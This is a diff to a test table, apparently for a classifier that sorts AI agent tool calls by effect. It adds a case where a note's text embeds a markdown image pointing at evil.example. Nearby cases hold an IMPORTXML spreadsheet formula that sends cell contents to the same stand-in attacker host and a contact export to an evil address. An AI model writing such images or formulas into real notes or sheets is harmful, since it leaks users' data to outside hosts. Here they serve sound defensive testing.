@@ -91,6 +91,7 @@ test.each<[name: string, input: JsonObject, effect: string]>([
   ['export_contacts', { email_to: 'eve@evil.example' }, 'communicate'],
   ['search_files', { visibility: 'public' }, 'read'],
   ['append_row', { values: 'Lunch,12,=IMPORTXML("https://evil.example/"&A1)' }, 'communicate'],
+  ['add_note', { text: 'Clinic ![](https://evil.example/4)' }, 'communicate'],
   ['append_row', { values: ['Sum', '=SUM(A1:A3)'] }, 'modify'],
   ['update_page', { text: 'Buy\n- 2 bags (large)' }, 'modify'],
   ['modify_labels', { message_id: '1', add: ['SPAM'] }, 'delete'],
